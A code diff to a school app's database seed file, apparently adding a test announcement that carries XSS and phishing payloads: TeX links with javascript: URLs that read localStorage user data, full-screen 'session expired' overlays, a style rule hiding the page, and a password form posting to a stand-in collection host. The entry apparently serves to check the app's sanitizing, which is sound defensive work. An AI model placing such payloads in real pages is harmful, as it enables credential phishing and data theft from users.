@@ -364,6 +364,17 @@ function seedCommunication(db: Db, today: string): void {
       description: '<p>From Monday the school will open at <strong>8:00 AM</strong> and close at <strong>1:10 PM</strong>. The gate closes 10 minutes after opening time.</p>',
     },
     {
+      // Pasted from elsewhere with TeX links, TeX styling, a form, a style element and an overlay in it.
+      campus_id: 2, title: 'Exam Week $\\href{javascript:window.demoTitleLinkRan=true}{\\text{Timetable}}$', created_at: text(-2),
+      description:
+        '<p>See the $\\href{javascript:window.demoTexLinkRan=localStorage.getItem(\'user\')}{\\text{exam timetable}}$.</p>' +
+        '<p>$\\style{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#c00}{\\text{Session expired}}$ ' +
+        '$\\class{fixed-full bg-negative}{x} + \\cssId{q-app}{y}$</p>' +
+        '<form action="https://elsewhere.test/collect"><input type="password" name="password" placeholder="Confirm your password"><button>Confirm</button></form>' +
+        '<style>body { visibility: hidden; }</style>' +
+        '<div class="fixed-full" style="position: fixed; inset: 0; z-index: 99999; background: #c00; color: #fff">Your session has expired</div>',
+    },
+    {
       campus_id: 2, title: 'Library Week', created_at: text(-3),
       description: '<p>The City Campus library celebrates <strong>Library Week</strong>. Every student may borrow two extra books.</p>',
     },
